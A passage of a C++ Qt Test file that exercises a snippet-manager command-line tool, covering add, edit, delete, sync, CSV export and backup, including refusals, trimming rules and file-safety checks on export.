    QTest::newRow("two formats") << QStringList{"list", "--json", "-0"} << 2
                                 << QByteArray("--json and -0 cannot be combined");
    QTest::newRow("two texts") << QStringList{"list", "a", "b"} << 2
                               << QByteArray("unexpected argument 'b'");
    QTest::newRow("add without command") << QStringList{"add"} << 2 << QByteArray("missing COMMAND");
    QTest::newRow("blank command") << QStringList{"add", "   "} << 2
                                   << QByteArray("the command is empty");
    QTest::newRow("duplicate") << QStringList{"add", "ls -la", "--pin"} << 1
                               << QByteArray("quorvil add: the command is in the library already");
    QTest::newRow("duplicate once leading spaces go") << QStringList{"add", "  ls -la"} << 1
                                                      << QByteArray("in the library already");
    // One character over the limit of 70. The accepted side of the same limit is a row of
    // addStoresAsTheEditorDoes, so the pair fixes the limit exactly.
    QTest::newRow("description too long")
        << QStringList{"add", "new", "--description", QString(71, 'd')} << 2
        << QByteArray("quorvil add: Snippet Too Long: the description is 71 characters long; a "
                      "snippet can keep at most 70");
    QTest::newRow("notes too long")
        << QStringList{"add", "new", "--notes", QString(1025, 'n')} << 2
        << QByteArray("the notes are 1025 characters long; a snippet can keep at most 1024");
    // A command of 5,000 characters is no reason to refuse, so the message must name the
    // description and nothing else.
    QTest::newRow("long command, description too long")
        << QStringList{"add", QString(5000, 'x'), "--description", QString(71, 'd')} << 2
        << QByteArray("the description is 71 characters long");
    QTest::newRow("unknown category") << QStringList{"add", "new", "--category", "Cooking"} << 2
                                      << QByteArray("unknown category 'Cooking'");
    QTest::newRow("export without --csv") << QStringList{"export"} << 2
                                          << QByteArray("missing --csv FILE");
    QTest::newRow("export to a folder") << QStringList{"export", "--csv", "/"} << 1
                                        << QByteArray("quorvil export: ");
    QTest::newRow("backup to two files") << QStringList{"backup", "a", "b"} << 2
                                         << QByteArray("unexpected argument 'b'");
    QTest::newRow("backup into a missing folder") << QStringList{"backup", "/nonexistent/x.db"} << 1
                                                  << QByteArray("cannot back up to /nonexistent/x.db");
    QTest::newRow("unknown shell") << QStringList{"init", "tcsh"} << 2
                                   << QByteArray("unknown shell 'tcsh'");
    QTest::newRow("no shell") << QStringList{"init"} << 2 << QByteArray("missing shell");
    QTest::newRow("window option after a subcommand") << QStringList{"list", "--toggle"} << 2
                                                      << QByteArray("unknown option '--toggle'");
    QTest::newRow("unknown window option") << QStringList{"--frob"} << 2
                                           << QByteArray("quorvil: unknown option '--frob'");
  }
  void refusals() {
    QFETCH(QStringList, arguments);
    QFETCH(int, status);
    QFETCH(QByteArray, error);
    // The whole file is compared byte for byte afterwards, which would also catch a change that no
    // listing shows.
    const QByteArray before = FileBytes(libraryPath());
    const Run run = quorvil(arguments);
    QCOMPARE(run.status, status);
    // Only a part of the line is compared, as some causes come from the system. The next two
    // checks make sure that there is exactly one line, with its line break at the end.
    QVERIFY2(run.err.contains(error), run.err.constData());
    QCOMPARE(run.err.count('\n'), 1);
    QVERIFY(run.err.endsWith('\n'));
    QCOMPARE(run.out, QByteArray());
    QVERIFY(FileBytes(libraryPath()) == before);
  }

  void invalidUtf8IsRefused() {
    const QByteArray before = FileBytes(libraryPath());
    // Octal 377 is the byte 0xFF, which occurs nowhere in valid UTF-8. A QString cannot carry it
    // to the program, so the shell makes it. Arguments are counted after the subcommand: "ok" is
    // the first, the broken one the second.
    const Run run = shell(R"sh("$Q" add ok "$(printf 'ab\377')"; echo "status=$?")sh");
    QCOMPARE(run.err, QByteArray("quorvil add: argument 2 is not valid UTF-8\n"));
    QCOMPARE(run.out, QByteArray("status=2\n"));
    QVERIFY(FileBytes(libraryPath()) == before);
  }

  // The command, description, category, notes and pin columns hold what must be found in the
  // library, not what was typed.
  void addStoresAsTheEditorDoes_data() {
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QString>("command");
    QTest::addColumn<QString>("description");
    QTest::addColumn<QString>("category");
    QTest::addColumn<QString>("notes");
    QTest::addColumn<int>("pinned");
    QTest::newRow("defaults") << QStringList{"add", "uptime"} << "uptime" << "" << "Administration"
                              << "" << 0;
    // The fields are trimmed differently. The command loses its leading spaces and keeps the
    // trailing ones, the description loses both, and the notes lose the end but keep their leading
    // tab. The category is matched without regard to case or outer spaces and stored in its usual
    // spelling.
    QTest::newRow("trimmed as the editor trims")
        << QStringList{"add", "  top -o %CPU  ", "--description", "  load  ", "--category",
                       " networking ", "--notes", "\tfirst\nsecond ", "--pin"}
        << "top -o %CPU  " << "load" << "Networking" << "\tfirst\nsecond" << 1;
    // Exactly 70 characters of description and 1,024 of notes are accepted; the refusals use 71
    // and 1025.
    QTest::newRow("at the limits")
        << QStringList{"add", QString(4096, 'c'), "--description=" + QString(70, 'd'),
                       "--notes", QString(1024, 'n')}
        << QString(4096, 'c') << QString(70, 'd') << "Administration" << QString(1024, 'n') << 0;
    // The editor keeps a command of any length whole, and so does `add`.
    QTest::newRow("a command over 4,096 characters")
        << QStringList{"add", QString(4097, 'c')} << QString(4097, 'c') << "" << "Administration"
        << "" << 0;
    QTest::newRow("a command of 100,000 characters, multi-line")
        << QStringList{"add", QString(50000, 'c') + '\n' + QString(49999, 'e')}
        << QString(50000, 'c') + '\n' + QString(49999, 'e') << "" << "Administration" << "" << 0;
    QTest::newRow("a command that looks like an option")
        << QStringList{"add", "--", "-rf"} << "-rf" << "" << "Administration" << "" << 0;
    QTest::newRow("quotes, variables, emoji") << QStringList{"add", "echo '$PATH' \"😀\""}
                                              << "echo '$PATH' \"😀\"" << "" << "Administration"
                                              << "" << 0;
  }
  void addStoresAsTheEditorDoes() {
    QFETCH(QStringList, arguments);
    QFETCH(QString, command);
    const Run run = quorvil(arguments);
    QCOMPARE(run.err, QByteArray());
    QCOMPARE(run.status, 0);
    QCOMPARE(run.out, QByteArray());
    SnippetDatabase db;
    QVERIFY(Open(db, libraryPath()));
    // Looked up by the command as it should have been stored, so a wrong trimming shows up as a
    // snippet that is not found.
    const std::optional<Snippet> stored = FindSnippet(db, command);
    Close(db);
    QVERIFY(stored);
    QTEST(stored->description, "description");
    QTEST(stored->category, "category");
    QTEST(stored->notes, "notes");
    QTEST(stored->favorite, "pinned");
    // The stored text names no time zone and is parsed as local time first. Setting the time
    // specification then reads the same digits as UTC without shifting them. A minute of slack
    // covers a slow machine.
    QDateTime date = QDateTime::fromString(stored->modificationDate, "yyyy-MM-dd HH:mm:ss");
    date.setTimeSpec(Qt::UTC);  // stored in UTC
    QVERIFY(qAbs(date.secsTo(QDateTime::currentDateTimeUtc())) < 60);
    // The newest unpinned snippet comes right after the pinned ones.
    const Run listed = quorvil({"list", "-0"});
    // Split at the NULs of -0, as a command may hold line breaks itself. A pinned newcomer is
    // newer than the seeded pin of 2023 and comes first; an unpinned one comes second, right after
    // that pin.
    const QList<QByteArray> commands = listed.out.split('\0');
    QCOMPARE(commands.value(stored->favorite ? 0 : 1), command.toUtf8());
  }

  // A disk that fails the folder sync at the end of a commit: the snippet is in the library
  // by then, so the add succeeds and says what was not synced, and a second add of the same
  // command is the usual duplicate, never a second copy.
  void commitWithAnUnsyncedFolderIsSaved() {
    // The preloaded library makes syncing a folder fail inside the program. It is loaded ahead of
    // the AddressSanitizer runtime, which otherwise refuses to start when it is not first, so that
    // check is turned off.
    const QStringList failing = {QStringLiteral("LD_PRELOAD=" FAIL_FOLDER_SYNC),
                                 QStringLiteral("ASAN_OPTIONS=verify_asan_link_order=0")};
    const Run added = quorvil({"add", "echo kept despite the folder"}, "C.UTF-8", {}, failing);
    QCOMPARE(added.status, 0);
    QVERIFY2(added.err.startsWith("quorvil add: saved, but the folder holding the library could "
                                  "not be synced to disk (Input/output error)"),
             added.err.constData());
    // Listed without the failing sync: exactly one copy is in the library, so the warning spoke of
    // a snippet that was really saved.
    QCOMPARE(quorvil({"list", "--json", "kept despite"}).out.count("\"command\""), 1);
    const Run again = quorvil({"add", "echo kept despite the folder"}, "C.UTF-8", {}, failing);
    QCOMPARE(again.status, 1);
    QCOMPARE(again.err, QByteArray("quorvil add: the command is in the library already\n"));
  }

  void pinLimitOfFive() {
    // The seed has one pinned snippet and the loop adds four, which makes five. The next one finds
    // no place among the pins but is still stored, with status 0.
    for (int i = 2; i <= 5; ++i)
      QCOMPARE(quorvil({"add", QString("pinned %1").arg(i), "--pin"}).status, 0);
    // The snippet goes in unpinned, and the user is told.
    const Run stored = quorvil({"add", "one too many", "--pin"});
    QCOMPARE(stored.status, 0);
    QCOMPARE(stored.err, QByteArray("quorvil add: 5 snippets are pinned already, the most there "
                                    "can be: this one is stored unpinned. Unpin one (Edit in the "
                                    "window) to pin it.\n"));
    SnippetDatabase db;
    // Closes the library also when a check below returns early. It is declared before the
    // statements, and locals are destroyed in reverse order, so the statements end before the
    // library is closed.
    const auto closeAtEnd = qScopeGuard([&db] { Close(db); });
    QVERIFY(Open(db, libraryPath()));
    Statement row = Query(db, "SELECT favorite FROM commands WHERE command = 'one too many'");
    QVERIFY(row && row.NextRow());
    QCOMPARE(row.ColumnInteger(0), 0);
    Statement pins = Query(db, "SELECT COUNT(*) FROM commands WHERE favorite = 1");
    QVERIFY(pins && pins.NextRow());
    QCOMPARE(pins.ColumnInteger(0), 5);
  }

  // `edit` applies the editor's rules to the snippet `list --json` calls ID; a refusal
  // changes nothing. The seed's ids: 1 "ls -la", 2 "git log --oneline" (pinned), 5 "docker ps".
  void editAsTheEditorDoes_data() {
    // With the seeded pin, a value of 4 makes five pinned snippets, the limit, before the edit
    // runs.
    QTest::addColumn<int>("morePins");  // pinned snippets added before the edit
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("status");
    QTest::addColumn<QByteArray>("error");
    QTest::addColumn<QStringList>("row");  // id's command, description, category, notes, pin
    // The seeded rows as they were. A refused edit expects one of these, which shows that nothing
    // changed in any field.
    const QStringList ls = {"ls -la", "list all", "Administration", "", "0"};
    const QStringList git = {"git log --oneline", "History", "Development", "short", "1"};
    QTest::newRow("one field, the others kept")
        << 0 << QStringList{"edit", "1", "--description", "  every file  "} << 0 << QByteArray()
        << QStringList{"ls -la", "every file", "Administration", "", "0"};
    QTest::newRow("command: leading spaces go, trailing stay")
        << 0 << QStringList{"edit", "1", "--command", "  ls -l  "} << 0 << QByteArray()
        << QStringList{"ls -l  ", "list all", "Administration", "", "0"};
    QTest::newRow("every field at once")
        << 0
        << QStringList{"edit", "1", "--command=ls", "--description", "", "--category",
                       " networking ", "--notes", "a\nb ", "--pin"}
        << 0 << QByteArray() << QStringList{"ls", "", "Networking", "a\nb", "1"};
    QTest::newRow("unpin") << 0 << QStringList{"edit", "2", "--unpin"} << 0 << QByteArray()
                           << QStringList{"git log --oneline", "History", "Development", "short", "0"};
    // The snippet is one of the five pinned already, so keeping its pin does not count as a sixth.
    QTest::newRow("a pinned one is edited at the limit")
        << 4 << QStringList{"edit", "2", "--notes", "longer"} << 0 << QByteArray()
        << QStringList{"git log --oneline", "History", "Development", "longer", "1"};
    QTest::newRow("no sixth pin") << 4 << QStringList{"edit", "1", "--pin"} << 1
                                  << QByteArray("quorvil edit: 5 snippets are pinned, the most "
                                                "there can be: unpin one to pin this one")
                                  << ls;
    // The leading space goes before the comparison, so " docker ps" is the same command as snippet
    // 5.
    QTest::newRow("duplicate") << 0 << QStringList{"edit", "1", "--command", " docker ps"} << 1
                               << QByteArray("quorvil edit: the command is in the library already")
                               << ls;
    QTest::newRow("blank command") << 0 << QStringList{"edit", "1", "--command", "  "} << 2
                                   << QByteArray("the command is empty") << ls;
    QTest::newRow("description too long")
        << 0 << QStringList{"edit", "1", "--description", QString(71, 'd')} << 2
        << QByteArray("Snippet Too Long: the description is 71 characters long") << ls;
    QTest::newRow("notes too long") << 0 << QStringList{"edit", "2", "--notes", QString(1025, 'n')}
                                    << 2 << QByteArray("the notes are 1025 characters long") << git;
    QTest::newRow("unknown category") << 0 << QStringList{"edit", "1", "--category", "Cooking"} << 2
                                      << QByteArray("unknown category 'Cooking'") << ls;
    QTest::newRow("no such id") << 0 << QStringList{"edit", "99", "--pin"} << 1
                                << QByteArray("quorvil edit: no snippet has the id 99") << ls;
    QTest::newRow("not an id") << 0 << QStringList{"edit", "ls -la", "--pin"} << 2
                               << QByteArray("'ls -la' is no snippet id") << ls;
    QTest::newRow("nothing to change") << 0 << QStringList{"edit", "1"} << 2
                                       << QByteArray("nothing to change") << ls;
    QTest::newRow("pin and unpin") << 0 << QStringList{"edit", "1", "--pin", "--unpin"} << 2
                                   << QByteArray("--pin and --unpin cannot be combined") << ls;
    QTest::newRow("no id") << 0 << QStringList{"edit"} << 2 << QByteArray("missing ID") << ls;
  }
  void editAsTheEditorDoes() {
    QFETCH(int, morePins);
    QFETCH(QStringList, arguments);
    QFETCH(QStringList, row);
    for (int i = 0; i < morePins; ++i)
      QCOMPARE(quorvil({"add", QString("pinned %1").arg(i), "--pin"}).status, 0);
    const Run run = quorvil(arguments);
    QTEST(run.status, "status");
    QFETCH(QByteArray, error);
    if (error.isEmpty()) QCOMPARE(run.err, QByteArray());
    else QVERIFY2(run.err.contains(error) && run.err.count('\n') == 1, run.err.constData());
    QCOMPARE(run.out, QByteArray());
    // Reads the id from the arguments and falls back to 1 where they name no seeded snippet: "ls
    // -la" and a missing argument convert to 0, and 99 does not exist. In these cases the row
    // checked is snippet 1, which must be untouched.
    const qint64 id = arguments.value(1).toLongLong() > 0 && arguments.value(1) != "99"
                          ? arguments.value(1).toLongLong() : 1;
    SnippetDatabase db;
    const auto closeAtEnd = qScopeGuard([&db] { Close(db); });
    QVERIFY(Open(db, libraryPath()));
    // The row is read with the query and conversion the store itself uses, so the check follows
    // the columns if they change.
    Statement stored = Query(db, SnippetRowsQuery(" WHERE id = ?1"), {id});
    QVERIFY(stored && stored.NextRow());
    const Snippet snippet = ToSnippet(ReadSnippetRow(stored));
    QCOMPARE((QStringList{snippet.command, snippet.description, snippet.category, snippet.notes,
                          QString::number(snippet.favorite)}),
             row);
  }

  // `delete` asks the window's question on the terminal; the answer is no unless given
  // there or by --yes.
  void deleteAsksFirst_data() {
    // The scripts are shell text, since one of them must take the terminal away from the program.
    QTest::addColumn<QString>("script");
    QTest::addColumn<int>("status");
    QTest::addColumn<QByteArray>("error");
    QTest::addColumn<bool>("deleted");
    QTest::newRow("--yes") << R"("$Q" delete 1 --yes)" << 0 << QByteArray() << true;
    // setsid starts the program in a new session, which has no controlling terminal, so even when
    // the tests run from a terminal there is none to ask on. With -w it waits and passes on the
    // program's status.
    QTest::newRow("no terminal to ask")
        << R"(setsid -w "$Q" delete 1 </dev/null)" << 1
        << QByteArray("quorvil delete: not deleted (confirm on a terminal, or pass --yes)\n")
        << false;
    QTest::newRow("no such id") << R"("$Q" delete 99 --yes)" << 1
                                << QByteArray("quorvil delete: no snippet has the id 99\n") << false;
    QTest::newRow("not an id") << R"("$Q" delete ls --yes)" << 2
                               << QByteArray("quorvil delete: 'ls' is no snippet id (the \"id\" "
                                             "of list --json)\n")
                               << false;
  }
  void deleteAsksFirst() {
    QFETCH(QString, script);
    const Run run = shell(script);
    QTEST(run.status, "status");
    QTEST(run.err, "error");
    QFETCH(bool, deleted);
    // Only snippet 1 holds "ls -la", so an empty listing means it was deleted.
    QCOMPARE(quorvil({"list", "ls -la"}).out.isEmpty(), deleted);
  }
  void deleteAnsweredOnTheTerminal_data() {
    QTest::addColumn<QByteArray>("answer");
    QTest::addColumn<bool>("deleted");
    QTest::newRow("yes") << QByteArray("y\n") << true;
    QTest::newRow("no") << QByteArray("n\n") << false;
    // An empty answer takes the capital letter in [y/N], which is no.
    QTest::newRow("just Enter") << QByteArray("\n") << false;
  }
  void deleteAnsweredOnTheTerminal() {
    QFETCH(QByteArray, answer);
    const QByteArray homePath = home_.path().toLocal8Bit();
    int terminal = -1;
    // Standard output and error stay on the terminal here, unlike in the picker's helper, because
    // the question itself is what is checked.
    const pid_t child = forkpty(&terminal, nullptr, nullptr, nullptr);
    QVERIFY(child >= 0);
    if (child == 0) {
      setenv("HOME", homePath.constData(), 1);
      unsetenv("XDG_DATA_HOME");
      setenv("LC_ALL", "C.UTF-8", 1);
      // The list of arguments has no fixed length, so the closing null must be cast to a pointer;
      // a plain null constant could be passed as a number of another size.
      execl(QUORVIL_BINARY, "quorvil", "delete", "5", static_cast<char*>(nullptr));
      _exit(127);
    }
    QByteArray screen;
    char buffer[4096];
    bool answered = false;
    for (;;) {
      pollfd wait = {terminal, POLLIN, 0};
      if (poll(&wait, 1, 30000) <= 0) break;
      const ssize_t got = read(terminal, buffer, sizeof buffer);
      if (got <= 0) break;
      screen.append(buffer, got);
      // Answered once and only after the whole prompt was read. `answered` becomes true when all
      // bytes of the answer went out.
      if (!answered && screen.contains("[y/N]"))
        answered = write(terminal, answer.constData(), size_t(answer.size())) == answer.size();
    }
    int status = 0;
    waitpid(child, &status, 0);
    close(terminal);
    QVERIFY2(screen.contains("Are you sure you want to delete 'docker ps'? [y/N]"),
             screen.constData());
    QFETCH(bool, deleted);
    // A refusal by the user counts as a failure for scripts: 1 when the snippet is kept, 0 when it
    // is gone.
    QCOMPARE(WEXITSTATUS(status), deleted ? 0 : 1);
    QCOMPARE(quorvil({"list", "docker"}).out.isEmpty(), deleted);
  }

  // Two homes syncing through one folder from the command line: set up, edits of the same
  // snippet on both sides, and both libraries end with the same snippets; the conflict is
  // listed on the side whose edit lost.
  void syncBetweenTwoHomes() {
    QTemporaryDir otherHome;
    QTemporaryDir shared;
    // The second home differs in HOME alone: same program, own library and own sync settings. It
    // starts without a library, so all it has after its first sync came from the shared folder.
    const QStringList other = {"HOME=" + otherHome.path()};
    const Run setUp = quorvil({"sync", "--folder", shared.path(), "--device", "laptop"});
    QCOMPARE(setUp.err, QByteArray());
    QCOMPARE(setUp.status, 0);
    QVERIFY2(setUp.out.startsWith("sent "), setUp.out.constData());
    const Run second = quorvil({"sync", "--folder", shared.path(), "--device", "desktop"}, "C.UTF-8",
                               QString(), other);
    QCOMPARE(second.status, 0);
    QVERIFY2(second.out.contains("applied 1 file "), second.out.constData());
    // Compared with -0 so that the exact commands and their order count; ids are left out, as they
    // belong to each library.
    QCOMPARE(quorvil({"list", "-0"}, "C.UTF-8", QString(), other).out, quorvil({"list", "-0"}).out);

    // The id of "ls -la" on the other side, as its list --json tells it.
    qint64 otherId = 0;
    for (const QByteArray& line : quorvil({"list", "--json"}, "C.UTF-8", QString(), other).out.split('\n'))
      if (line.contains("\"ls -la\"")) otherId = QJsonDocument::fromJson(line).object()["id"].toInteger();
    // The two libraries number their snippets on their own, so the id 1 of this side may be
    // another snippet over there.
    QVERIFY(otherId > 0);
    // Both sides change the description, and each changes one further field: the category here,
    // the notes there. The merge works field by field, so only the description is a conflict.
    QCOMPARE(quorvil({"edit", "1", "--description", "from the laptop", "--category", "Other"}).status, 0);
    // The later edit of the same field wins. Without a gap the two edits could fall in the same
    // millisecond and the winner would not be certain.
    QTest::qWait(5);  // the desktop's edit is the later one
    QCOMPARE(quorvil({"edit", QString::number(otherId), "--description", "from the desktop",
                      "--notes", "n"}, "C.UTF-8", QString(), other).status, 0);
    QCOMPARE(quorvil({"delete", "5", "--yes"}).status, 0);
    // One round is not enough. In the first, this side syncs before the other has sent its edits;
    // in the second it picks them up, and both have seen everything.
    for (int round = 0; round < 2; ++round) {
      QCOMPARE(quorvil({"sync"}).status, 0);
      QCOMPARE(quorvil({"sync"}, "C.UTF-8", QString(), other).status, 0);
    }
    // Reduces a listing to what must agree on both sides. Ids and dates are left out, and the rows
    // are sorted so that the order of the listing plays no part.
    const auto fields = [](const QByteArray& json) {
      QStringList rows;
      for (const QByteArray& line : json.split('\n')) {
        if (line.isEmpty()) continue;
        QJsonObject o = QJsonDocument::fromJson(line).object();
        rows << QStringList{o["command"].toString(), o["description"].toString(),
                            o["category"].toString(), o["notes"].toString(),
                            o["pinned"].toBool() ? "1" : "0"}.join('|');
      }
      rows.sort();
      return rows;
    };
    const QStringList here = fields(quorvil({"list", "--json"}).out);
    QCOMPARE(fields(quorvil({"list", "--json"}, "C.UTF-8", QString(), other).out), here);
    // The later description, the category from here and the notes from there, together in one
    // snippet: nothing that only one side changed is lost.
    QVERIFY(here.contains("ls -la|from the desktop|Other|n|0"));
    QCOMPARE(here.filter("docker ps").size(), 0);
    // Five seeded less the deleted "docker ps" leaves four; the deletion reached the other side as
    // well.
    QCOMPARE(here.size(), 4);
    // Asked on this side, whose description lost; the line names both the text that was kept and
    // the one it replaced.
    const Run history = quorvil({"sync", "--history"});
    QVERIFY2(history.out.contains("conflict  'ls -la' description: kept 'from the desktop'") &&
                 history.out.contains("replaced 'from the laptop'"),
             history.out.constData());
    const Run status = quorvil({"sync", "--status"}, "C.UTF-8", QString(), other);
    QVERIFY2(status.out.contains("folder: " + QDir(shared.path()).absolutePath().toUtf8()) &&
                 status.out.contains("device: desktop (") &&
                 status.out.contains("files from other devices not applied yet: 0"),
             status.out.constData());

    // The laptop takes its description back by the line's number; after a sync each way
    // both libraries hold it.
    QByteArray number;
    // The number to take back is the first word of the conflict's line, so it is cut at the first
    // space.
    for (const QByteArray& line : history.out.split('\n'))
      if (line.contains("conflict  'ls -la' description")) number = line.left(line.indexOf(' '));
    QVERIFY2(!number.isEmpty(), history.out.constData());
    const Run taken = quorvil({"sync", "--take-back", QString::fromUtf8(number)});
    QCOMPARE(taken.err, QByteArray());
    QCOMPARE(taken.out, QByteArray("took back description of 'ls -la': 'from the laptop'\n"));
    QCOMPARE(quorvil({"sync"}).status, 0);
    QCOMPARE(quorvil({"sync"}, "C.UTF-8", QString(), other).status, 0);
    const QStringList after = fields(quorvil({"list", "--json"}).out);
    // Taking back is a new edit of the description alone: the notes that came from the other side
    // stay, and the sync carries the old text over to it.
    QVERIFY(after.contains("ls -la|from the laptop|Other|n|0"));
    QCOMPARE(fields(quorvil({"list", "--json"}, "C.UTF-8", QString(), other).out), after);
    // A line that replaced nothing is refused, and said so.
    const Run refused = quorvil({"sync", "--take-back", "999999"});
    QCOMPARE(refused.status, 1);
    QCOMPARE(refused.err, QByteArray("quorvil sync: the sync history has no line 999999\n"));
  }

  void syncRefusals_data() {
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("status");
    QTest::addColumn<QByteArray>("error");
    // Holds only because reset() has removed what the sync test before it set up in the same home
    // folder.
    QTest::newRow("not set up") << QStringList{"sync"} << 1 << QByteArray("sync is not set up");
    QTest::newRow("no such folder") << QStringList{"sync", "--folder", "/nonexistent/sync"} << 1
                                    << QByteArray("/nonexistent/sync is not a folder");
    QTest::newRow("a device without a folder") << QStringList{"sync", "--device", "x"} << 2
                                               << QByteArray("--device needs --folder");
    QTest::newRow("status with another option") << QStringList{"sync", "--status", "--history"} << 2
                                                << QByteArray("take no other option");
    QTest::newRow("take-back without a number") << QStringList{"sync", "--take-back", "x1"} << 2
                                                << QByteArray("'x1' is no line number");
  }
  void syncRefusals() {
    QFETCH(QStringList, arguments);
    const Run run = quorvil(arguments);
    QTEST(run.status, "status");
    QFETCH(QByteArray, error);
    QVERIFY2(run.err.contains(error) && run.err.count('\n') == 1, run.err.constData());
  }

  void exportIsTheMenusCsv() {
    SnippetDatabase db;
    QVERIFY(Open(db, libraryPath()));
    QBuffer menu;
    // The same function writes the reference in memory, so the two can be compared to the last
    // byte without repeating the CSV format here.
    QVERIFY(WriteCsv(db, menu).ok);
    Close(db);
    // "Yes" comes from the pinned snippet; this makes sure the reference holds real rows before
    // anything is compared with it.
    QVERIFY(menu.data().contains("\"Yes\""));
    const Run toStdout = quorvil({"export", "--csv", "-"});
    QCOMPARE(toStdout.err, QByteArray());
    QCOMPARE(toStdout.status, 0);
    QCOMPARE(toStdout.out, menu.data());
    // A pipe named by a path is written in place.
    const Run toDevice = quorvil({"export", "--csv", "/dev/stdout"});
    QCOMPARE(toDevice.err, QByteArray());
    QCOMPARE(toDevice.out, menu.data());
    const QString file = home_.path() + "/export.csv";
    QFile::remove(file);
    const Run toFile = quorvil({"export", "--csv", file});
    QCOMPARE(toFile.status, 0);
    QCOMPARE(toFile.out, QByteArray());
    QCOMPARE(FileBytes(file), menu.data());
  }

  // An export lands where a backup may: a new name, an empty file, a device or a pipe.
  // It never replaces the library or a backup, never writes through a link (dangling or
  // not) into another folder, and replaces an existing CSV only with --force.
  void exportNeverReplacesWhatItShouldNot_data() {
    // Rows with `force` set show that the option lifts one refusal only, the one for an existing
    // CSV. Databases, links and folders are refused with it as well.
    QTest::addColumn<QString>("what");
    QTest::addColumn<bool>("force");
    QTest::addColumn<QString>("error");  // empty: written
    QTest::newRow("the library") << "library" << true << "is a database";
    QTest::newRow("the day's backup") << "backup" << true << "is a database";
    QTest::newRow("a database under another name") << "sqlite" << true << "is a database";
    QTest::newRow("a link to a file elsewhere") << "link" << true << "is a symbolic link";
    QTest::newRow("a dangling link") << "dangling" << true << "is a symbolic link";
    QTest::newRow("a folder") << "folder" << true << "is a folder";
    QTest::newRow("an existing CSV") << "csv" << false << "exists already; pass --force";
    QTest::newRow("an existing CSV, --force") << "csv" << true << "";
    QTest::newRow("an empty file") << "empty" << false << "";
    QTest::newRow("a new name") << "new" << false << "";
  }
  void exportNeverReplacesWhatItShouldNot() {
    QFETCH(QString, what);
    QFETCH(bool, force);
    QFETCH(QString, error);
    QTemporaryDir elsewhere;
    const QString outside = elsewhere.filePath("outside.txt");
    QString target = home_.path() + "/target.csv";
    // The home folder is kept between rows and reset() leaves target.csv alone. What an earlier
    // row made there is a file, a link or a folder, and the first call removes no folder, hence
    // the second.
    QFile::remove(target);
    QDir(target).removeRecursively();
    const auto write = [](const QString& path, const QByteArray& bytes) {
      QFile file(path);
      QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
      file.write(bytes);
    };
    if (what == "library") target = libraryPath();
    if (what == "backup") {
      target = home_.path() + "/Quorvil_Backup_12172026.db";
      QVERIFY(quorvil({"backup", target}).status == 0);
    }
    // The name ends in .csv, so only the content can tell that it is a database.
    if (what == "sqlite") QVERIFY(QFile::copy(libraryPath(), target));
    if (what == "link") {
      write(outside, "theirs");
      QVERIFY(QFile::link(outside, target));
    }
    // The file the link points to does not exist, so an export that followed the link would create
    // it in the other folder.
    if (what == "dangling") QVERIFY(QFile::link(outside, target));
    if (what == "folder") QVERIFY(QDir().mkpath(target));
    if (what == "csv") write(target, "old,export\n");
    if (what == "empty") write(target, "");
    const QByteArray before = FileBytes(target);
    const QByteArray library = FileBytes(libraryPath());
    QStringList arguments = {"export", "--csv", target};
    if (force) arguments << "--force";
    const Run run = quorvil(arguments);
    QCOMPARE(FileBytes(libraryPath()), library);
    if (error.isEmpty()) {
      QCOMPARE(run.err, QByteArray());
      QCOMPARE(run.status, 0);
      QVERIFY(FileBytes(target).startsWith("ID,Command,"));
      QFileInfo info(target);
      // Qt keeps permissions as hexadecimal digits for owner, user, group and others. The mask
      // 0x0077 picks the last two: 0x0040 is reading for the group, 0x0004 for everyone else. Zero
      // means nobody but the owner has a right.
      QCOMPARE(int(info.permissions() & 0x0077), 0);  // owner-only
      return;
    }
    QCOMPARE(run.status, 1);
    QVERIFY2(run.err.startsWith("quorvil export: " + target.toUtf8() + ' ' + error.toUtf8()),
             run.err.constData());
    QCOMPARE(FileBytes(target), before);
    // The comparison of bytes cannot settle this one: a dangling link reads as empty before, and a
    // newly made empty file would read as empty after.
    QVERIFY(what != "dangling" || !QFileInfo::exists(outside));
    QVERIFY(what != "link" || FileBytes(outside) == "theirs");
    // Nothing half-made is left beside it.
    QCOMPARE(QDir(home_.path()).entryList({".target.csv.partial-*"}, QDir::Files | QDir::Hidden),
             QStringList());
  }

  void backupCopiesTheLibrary() {
    const QString file = home_.path() + "/copy.db";
    QFile::remove(file);
    const Run run = quorvil({"backup", file});
    QCOMPARE(run.err, QByteArray());
    QCOMPARE(run.status, 0);
    QCOMPARE(run.out, ("Database backed up to: " + file + "\n").toUtf8());
    SnippetDatabase copy;
    QVERIFY(Open(copy, file));
    Statement count = Query(copy, "SELECT COUNT(*) FROM commands");
    QVERIFY(count && count.NextRow());
    QCOMPARE(count.ColumnInteger(0), 5);
    // The statement is ended before Close, because SQLite does not close a connection fully while
    // a statement on it is open.
    count.Finish();
    Close(copy);
    // An existing file is never overwritten.
    const QByteArray before = FileBytes(file);
    const Run again = quorvil({"backup", file});
    // The second backup to the same name must fail and leave the first as it was, byte for byte,
    // which the last check of this test confirms.
    QCOMPARE(again.status, 1);
    // With the reason: the name is taken.
    QCOMPARE(again.err, "quorvil backup: cannot back up to " + file.toUtf8() +
                            ": output file already exists\n");
    QCOMPARE(FileBytes(file), before);
  }

  // A restore is a write like any save: the copy into the library is committed synced and
  // the folder synced after the journal goes (the journal's removal is the commit), before
  // "Database restored" is printed. Seen in the system calls of the real process.
  void restoreIsSyncedBeforeItIsReported() {
    if (QStandardPaths::findExecutable("strace").isEmpty()) QSKIP("strace is not installed");
    // Containers often refuse ptrace; then there is nothing to watch the calls with.
    const Run probe = shell("strace -o /dev/null /bin/true");
    // The probe runs a program that does nothing, so a failure here is about tracing on this
    // machine and not about the program under test.
    if (probe.status != 0)
      QSKIP(qPrintable("strace cannot trace here: " + QString::fromUtf8(probe.err).trimmed()));
    const QString backup = home_.path() + "/synced.db";
    QFile::remove(backup);
    QCOMPARE(quorvil({"backup", backup}).status, 0);
    // Added after the backup, so that the restore has something to undo; the last line of the test
    // checks that it is gone.
    QCOMPARE(quorvil({"add", "after the backup"}).status, 0);
    const QString trace = home_.path() + "/restore.trace";
    // The calls traced are those that open, remove, sync and print. With -f the lines of threads
    // and child processes are recorded too, each with a process number in front, so lines are
    // searched with contains and not from their start.
    const Run run = shell(QStringLiteral(
        // LeakSanitizer cannot run under ptrace: leaks are looked for in the other tests.
        "ASAN_OPTIONS=\"${ASAN_OPTIONS:+$ASAN_OPTIONS:}detect_leaks=0\" "
